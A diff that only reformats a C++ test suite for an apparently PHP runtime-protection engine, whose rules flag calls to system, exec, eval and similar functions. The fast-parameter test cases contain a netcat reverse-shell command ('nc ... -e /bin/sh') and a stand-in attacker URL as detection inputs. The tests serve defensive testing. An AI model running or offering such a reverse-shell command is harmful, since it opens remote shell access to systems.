@@ -26,8 +26,8 @@ struct Verdict {
 };
 
 std::ostream &operator<<(std::ostream &os, const Verdict &v) {
-  return os << "{detected " << v.detected << " kind " << v.kind << " rule " << v.rule_id << " block "
-            << v.block_level << " text " << v.text << "}";
+  return os << "{detected " << v.detected << " kind " << v.kind << " rule " << v.rule_id << " block " << v.block_level
+            << " text " << v.text << "}";
 }
 
 Verdict check(const char *function, std::string text, int32_t min_level = 0, int32_t group_id = 0, int log = 0) {
@@ -54,14 +54,14 @@ std::string rule(int id, int group, const std::string &fields) {
 
 AttachedStorage::Sources walk_sources() {
   AttachedStorage::Sources s;
-  s.rules_yaml = chain_test::rules_head("", kGroups) +
-                 rule(101, 2, "      funcname: system\n      detection: 'c:e'\n      action: BLOCK\n") +
-                 rule(102, 1, "      funcname: system\n      detection: 'c:e'\n      level: 3\n      action: LOG\n") +
-                 rule(103, 1, "      funcname: exec\n      detection: 'c:e'\n") +
-                 rule(104, 1,
-                      "      funcname: system\n      detection: 'c:e'\n      target: before_execution_negative\n") +
-                 rule(90000, 3, "      funcname: mail\n      detection: 'c:m'\n      action: LOG\n") +
-                 rule(130000, 1, "      funcname: assert\n      detection: 's:o|'\n      action: BLOCK\n");
+  s.rules_yaml =
+      chain_test::rules_head("", kGroups) +
+      rule(101, 2, "      funcname: system\n      detection: 'c:e'\n      action: BLOCK\n") +
+      rule(102, 1, "      funcname: system\n      detection: 'c:e'\n      level: 3\n      action: LOG\n") +
+      rule(103, 1, "      funcname: exec\n      detection: 'c:e'\n") +
+      rule(104, 1, "      funcname: system\n      detection: 'c:e'\n      target: before_execution_negative\n") +
+      rule(90000, 3, "      funcname: mail\n      detection: 'c:m'\n      action: LOG\n") +
+      rule(130000, 1, "      funcname: assert\n      detection: 's:o|'\n      action: BLOCK\n");
   s.script_rules_yaml =
       "rules:\n"
       "  - rule:\n      id: 201\n      script: /var/www/site/index.php\n      funcname: system\n"
@@ -96,7 +96,8 @@ TEST_F(WalkTest, GroupsLevelsAndPerScriptRules) {
       {"the rule of \"*\"", "eval", "o|", 0, 0, 202},
       {"nothing matches", "system", "i|", 0, 0, 0},
   };
-  for (const Case &c : cases) EXPECT_EQ(check(c.function, c.text, c.min_level, c.group_id).rule_id, c.rule_id) << c.what;
+  for (const Case &c : cases)
+    EXPECT_EQ(check(c.function, c.text, c.min_level, c.group_id).rule_id, c.rule_id) << c.what;
 
   const Verdict logged = check("mail", "m|");
   EXPECT_EQ(logged.block_level, 1) << "id 90,000 blocks even as a log rule";
@@ -243,9 +244,12 @@ TEST_F(WalkTest, FastParameterCheckMarksTheCode) {
     char expected;
   };
   const Case cases[] = {
-      {{"nc 10.0.0.1 4444 -e /bin/sh"}, 4, 'E'}, {{"nc 10.0.0.1 4444 -e /bin/sh"}, 2, 'e'},
-      {{"http://www.evil.example/a"}, 2, 'E'},   {{"http://www.evil.example/a"}, 4, 'e'},
-      {{"ls"}, 6, 'e'},                          {{"http://www.evil.example/a"}, 0, 'e'},
+      {{"nc 10.0.0.1 4444 -e /bin/sh"}, 4, 'E'},
+      {{"nc 10.0.0.1 4444 -e /bin/sh"}, 2, 'e'},
+      {{"http://www.evil.example/a"}, 2, 'E'},
+      {{"http://www.evil.example/a"}, 4, 'e'},
+      {{"ls"}, 6, 'e'},
+      {{"http://www.evil.example/a"}, 0, 'e'},
   };
   for (const Case &c : cases) {
     set_params(c.params);
@@ -260,8 +264,9 @@ TEST_F(WalkTest, FastParameterCheckMarksTheCode) {
 // replay gives the same verdicts and the same history text with the index as with the full
 // walk (which runs while counting).
 TEST_F(WalkTest, IndexedWalkEqualsFullWalk) {
-  const char *functions[] = {"system", "exec", "shell_exec", "include", "fopen", "mail", "fsockopen",
-                             "stream_socket_client", "eval", "assert", "unhooked"};
+  const char *functions[] = {"system", "exec",   "shell_exec", "include",
+                             "fopen",  "mail",   "fsockopen",  "stream_socket_client",
+                             "eval",   "assert", "unhooked"};
   const char categories[] = "eeeiffmmmoox";
   std::mt19937 random(20240611);
   auto pick = [&](std::size_t n) { return static_cast<std::size_t>(random() % n); };
@@ -270,9 +275,13 @@ TEST_F(WalkTest, IndexedWalkEqualsFullWalk) {
     std::string fields;
     const std::size_t f = pick(10);
     switch (i % 5) {
-      case 0: break;  // any function
-      case 1: fields += std::string("      funcname: ") + functions[f] + "\n"; break;
-      default: fields += std::string("      funcname: \"") + functions[f] + ", " + functions[pick(10)] + "\"\n";
+      case 0:
+        break;  // any function
+      case 1:
+        fields += std::string("      funcname: ") + functions[f] + "\n";
+        break;
+      default:
+        fields += std::string("      funcname: \"") + functions[f] + ", " + functions[pick(10)] + "\"\n";
     }
     const char c = categories[pick(11)];
     fields += (i % 3 == 0) ? std::string("      detection: 's:") + c + "|'\n"
@@ -307,9 +316,12 @@ TEST_F(WalkTest, IndexedWalkEqualsFullWalk) {
   };
   std::vector<Call> calls;
   for (int i = 0; i < 400; ++i)
-    calls.push_back({i % 17 == 0 ? nullptr : functions[pick(11)], static_cast<int32_t>(pick(4)),
+    calls.push_back({i % 17 == 0 ? nullptr : functions[pick(11)],
                      static_cast<int32_t>(pick(4)),
-                     {pick(3) == 0 ? "/var/www/site/up/a.php" : pick(2) ? "smtp.example:25" : "x",
+                     static_cast<int32_t>(pick(4)),
+                     {pick(3) == 0 ? "/var/www/site/up/a.php"
+                      : pick(2)    ? "smtp.example:25"
+                                   : "x",
                       pick(2) ? "587" : "25"}});
   auto replay = [&](bool counting) {
     vesk_counter_saver_set_active(counting, counting);
@@ -318,7 +330,8 @@ TEST_F(WalkTest, IndexedWalkEqualsFullWalk) {
     std::size_t i = 0;
     for (const Call &c : calls) {
       vesk_free_func_params_new();
-      for (const std::string &p : c.params) vesk_add_func_param_value_add_new(p.c_str(), static_cast<int32_t>(p.size()));
+      for (const std::string &p : c.params)
+        vesk_add_func_param_value_add_new(p.c_str(), static_cast<int32_t>(p.size()));
       vesk_queue_buffer_add(categories[i++ % 12]);
       CheckResult r;
       vesk_check_chain(nullptr, &r, 0, c.function, vesk_queue_buffer_string(), vesk_queue_buffer_string_len(),
